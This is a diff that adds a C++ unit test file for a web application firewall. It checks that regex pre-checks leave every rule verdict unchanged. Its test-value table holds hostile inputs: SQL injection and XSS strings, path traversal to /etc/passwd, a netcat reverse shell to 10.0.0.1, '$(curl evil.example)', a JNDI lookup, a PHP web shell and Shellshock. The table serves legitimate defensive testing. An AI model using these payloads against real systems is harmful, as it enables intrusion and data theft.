@@ -1,0 +1,223 @@
+// Expression pre-checks (minimum length, first/last bytes, required literals) change no
+// verdict: every expression of the Core Rule Set subset and of the example naxsi rules
+// gives the same answer with them and without them, and every inspection point reports
+// the same finding, on attack and benign values, fragments of the patterns themselves and
+// random bytes. Plus the literal reading on a few constructs where it must stay cautious.
+#include <dirent.h>
+#include <fcntl.h>
+#include <gtest/gtest.h>
+#include <unistd.h>
+
+#include <algorithm>
+#include <cstring>
+#include <random>
+#include <string>
+#include <vector>
+
+#include "modsec_release.h"
+#include "waf/httpx.h"
+#include "waf/modsecurity.h"
+#include "waf/rules.h"
+#include "waf/rx_prefilter.h"
+#include "waf/ssl_regex.h"
+
+namespace {
+
+const char *const crs_dir = "/usr/share/modsecurity-crs/rules/";
+
+struct prechecks_guard {
+    ~prechecks_guard() { ngx_regex_set_prechecks(1); }
+};
+
+// Loads the CRS subset (when installed) and the example naxsi rules into one rule set.
+bool load_rule_sets() {
+    if (init_pools() != 1) return false;
+    fflush(stdout);
+    const int keep = dup(1), null = open("/dev/null", O_WRONLY);
+    if (null >= 0) dup2(null, 1);
+    if (DIR *d = opendir(crs_dir)) {
+        std::vector<std::string> names;
+        while (dirent *e = readdir(d))
+            if (strstr(e->d_name, ".conf")) names.emplace_back(e->d_name);
+        closedir(d);
+        std::sort(names.begin(), names.end());
+        for (auto &n : names) read_modsecurity_config_file(crs_dir, n.c_str());
+    }
+    const std::string ex = std::string(QUORVEX_SOURCE_DIR) + "/examples/rules/";
+    for (const char *f : {"signatures.rule", "traversal.rule", "detectors.rule"})
+        read_naxsi_config_file(ex.c_str(), f);
+    fflush(stdout);
+    if (keep >= 0) dup2(keep, 1);
+    if (null >= 0) close(null);
+    if (keep >= 0) close(keep);
+    return true;
+}
+
+const std::vector<std::string> fixed_values = {
+    "", "a", "1", "shoes", "lorem ipsum dolor sit amet consectetur adipiscing elit sed do",
+    "Mozilla/5.0 (X11; Linux x86_64) Firefox/115.0", "session=abcdef0123456789; lang=en",
+    "1' OR '1'='1", "1 or 1=1", "' union select password from users--", "admin'--",
+    "1; DROP TABLE users", "1 AND SLEEP(5)", "1) or pg_sleep(5)--", "x' having 1=1",
+    "exists select if(1,2,3)", "1 order by 3", "char(0x41)", "id=1/*!union*/select",
+    "<script>alert(1)</script>", "<img src=x onerror=alert(1)>", "javascript:alert(document.cookie)",
+    "<svg/onload=alert(1)>", "\"><iframe src=//evil>", "expression(alert(1))",
+    "../../etc/passwd", "..\\..\\windows\\win.ini", "%2e%2e%2fetc%2fpasswd", "/proc/self/environ",
+    "; cat /etc/passwd", "| nc -e /bin/sh 10.0.0.1 4444", "$(curl evil.example)", "`id`",
+    "${jndi:ldap://x}", "<?php system($_GET['c']); ?>", "eval(base64_decode('aGk='))",
+    "php://filter/convert.base64-encode/resource=index", "http://169.254.169.254/latest",
+    "() { :; }; /bin/bash -c id", "cmd.exe /c dir", "powershell -enc AAAA", "HTTP_USER_AGENT",
+    "<!ENTITY xxe SYSTEM \"file:///etc/passwd\">", "{{7*7}}", "a\nb\r\nc", "SELECT\tx\nFROM y",
+    "ORDER BY 1", "Or 1=1", "SeLeCt * FrOm t", "\xc3\xa9t\xc3\xa9", "%00", "''''", "\"\"\"",
+    "--", "/*", "*/", "#", ";", "&&", "||", "==", "!=", "<>", "((((", "))))", "x=1&y=2",
+};
+
+// Fragments of the pattern texts: values that hold the literals the pre-checks look for.
+std::vector<std::string> pattern_fragments(const std::vector<const nx_regex *> &rxs,
+                                           std::mt19937 *rng) {
+    std::vector<std::string> out;
+    for (const nx_regex *rx : rxs) {
+        const std::string p(reinterpret_cast<const char *>(rx->pattern.data));
+        if (p.empty()) continue;
+        for (int k = 0; k < 6; ++k) {
+            const size_t a = (*rng)() % p.size();
+            const size_t n = 1 + (*rng)() % 24;
+            std::string frag = p.substr(a, n);
+            // Unescaped and mixed in with ordinary text, some of them upper-cased.
+            frag.erase(std::remove(frag.begin(), frag.end(), '\\'), frag.end());
+            if (k & 1)
+                for (char &c : frag) c = static_cast<char>(toupper(static_cast<unsigned char>(c)));
+            out.push_back(frag);
+            out.push_back("id=1 " + frag + " x");
+        }
+    }
+    return out;
+}
+
+std::vector<std::string> random_values(std::mt19937 *rng, size_t count) {
+    static const char alphabet[] = "aeiorstnlSELCTUNO0123 '\"`()=<>;-#/*\\%&|!.,:@$\t\n";
+    std::vector<std::string> out;
+    for (size_t i = 0; i < count; ++i) {
+        std::string v;
+        const size_t n = (*rng)() % 40;
+        for (size_t j = 0; j < n; ++j) {
+            const unsigned r = (*rng)();
+            v += (r & 0x100) ? static_cast<char>(1 + r % 255)
+                             : alphabet[r % (sizeof(alphabet) - 1)];
+        }
+        out.push_back(v);
+    }
+    return out;
+}
+
+std::vector<const nx_regex *> all_expressions() {
+    std::vector<const nx_regex *> out;
+    for (nx_array *a : {main_cf->header_rules, main_cf->path_rules, main_cf->arg_rules,
+                        main_cf->file_rules, main_cf->cookie_rules, main_cf->ddos_rules}) {
+        if (!a) continue;
+        const auto *r = static_cast<const nx_rule *>(a->elts);
+        for (uintptr_t i = 0; i < a->nelts; ++i)
+            if (r[i].br && r[i].br->match_type == MATCH_RX && r[i].br->rx && r[i].br->rx->regex &&
+                std::find(out.begin(), out.end(), r[i].br->rx) == out.end())
+                out.push_back(r[i].br->rx);
+    }
+    return out;
+}
+
+class Prechecks : public ::testing::Test {
+  protected:
+    void SetUp() override { ASSERT_TRUE(load_rule_sets()); }
+    void TearDown() override {
+        modsec_release_rule_set();
+        init_pools();
+    }
+    prechecks_guard guard_;
+};
+
+TEST_F(Prechecks, EveryExpressionAnswersAlikeWithAndWithoutThem) {
+    const auto rxs = all_expressions();
+    ASSERT_GT(rxs.size(), 5u);
+    std::mt19937 rng(20261222);
+    std::vector<std::string> values = fixed_values;
+    for (auto &v : pattern_fragments(rxs, &rng)) values.push_back(v);
+    for (auto &v : random_values(&rng, 400)) values.push_back(v);
+
+    size_t matches = 0;
+    for (const std::string &v : values) {
+        nx_regex_subject s;
+        ngx_regex_subject_init(&s, reinterpret_cast<const u_char *>(v.c_str()));
+        for (const nx_regex *rx : rxs) {
+            ngx_regex_set_prechecks(1);
+            const int fast = ngx_regex_match_subject(rx->regex, &s);
+            ngx_regex_set_prechecks(0);
+            const int slow = ngx_regex_match_subject(rx->regex, &s);
+            nx_regex_capture cap[1];
+            const int reference =
+                ngx_regex_exec_match(rx->regex, reinterpret_cast<const u_char *>(v.c_str()), cap, 1, 0);
+            ASSERT_EQ(fast, reference) << "pattern " << rx->pattern.data << " value [" << v << "]";
+            ASSERT_EQ(slow, reference) << "pattern " << rx->pattern.data << " value [" << v << "]";
+            matches += fast;
+        }
+    }
+    // The table is meant to reach the expressions, not only to miss them.
+    EXPECT_GT(matches, values.size() / 4);
+}
+
+TEST_F(Prechecks, EveryInspectionPointReportsTheSameFinding) {
+    std::mt19937 rng(7);
+    std::vector<std::string> values = fixed_values;
+    for (auto &v : pattern_fragments(all_expressions(), &rng)) values.push_back(v);
+    for (auto &v : random_values(&rng, 200)) values.push_back(v);
+    for (int zone : {ZONE_USER_AGENT, ZONE_PATH, ZONE_ARG_VALUE, ZONE_FILE_NAME, ZONE_COOKIE,
+                     ZONE_DDOS}) {
+        for (const std::string &v : values) {
+            int rc[2], id[2];
+            for (int on = 0; on < 2; ++on) {
+                ngx_regex_set_prechecks(on);
+                std::string copy = v;
+                nx_str s{copy.size(), reinterpret_cast<u_char *>(copy.data())};
+                http_msg msg{};
+                rc[on] = chk_all_rules(&s, zone, &msg);
+                id[on] = msg.rule_id;
+            }
+            ASSERT_EQ(rc[0], rc[1]) << "zone " << zone << " value [" << v << "]";
+            ASSERT_EQ(id[0], id[1]) << "zone " << zone << " value [" << v << "]";
+        }
+    }
+}
+
+// The literal reading: what it may claim, and where it must give up.
+TEST(RequiredLiterals, CautiousReading) {
+    struct row {
+        const char *pattern;
+        bool read;
+        std::vector<std::string> literals;
+    };
+    const row rows[] = {
+        {"union\\s+select", true, {"select"}},              // one of the two will do
+        {"(?:Get|post)x", true, {"getx", "postx"}},
+        {"ab?c", true, {"abc", "ac"}},
+        {"a*", false, {}},                                  // matches the empty string
+        {"x|y*", false, {}},
+        {"([ab])=\\1", true, {"a=", "b="}},                  // a back reference adds nothing
+        {"[[:alpha:]]+foo", true, {"foo"}},
+        {"[^a]bc", true, {"bc"}},
+        {"(?x) a b", false, {}},                             // extended syntax is not read
+        {"\\Qa.b\\E", false, {}},
+        {"(?(1)a|b)", false, {}},
+        {"(*UTF)abc", false, {}},
+        {"\\x41\\x{42}C", true, {"abc"}},
+        {"a{2,3}b", true, {"a"}},
+        {"\\${x", true, {"${x"}},
+        {"(?=abc)", false, {}},                              // lookarounds consume nothing
+        {"\\xe9t\\xe9", true, {"t"}},                        // bytes from 0x80: no claim
+    };
+    for (const row &r : rows) {
+        std::vector<std::string> got;
+        EXPECT_EQ(nx_rx_required_literals(r.pattern, &got), r.read) << r.pattern;
+        if (r.read) {
+            EXPECT_EQ(got, r.literals) << r.pattern;
+        }
+    }
+}
+
+} // namespace
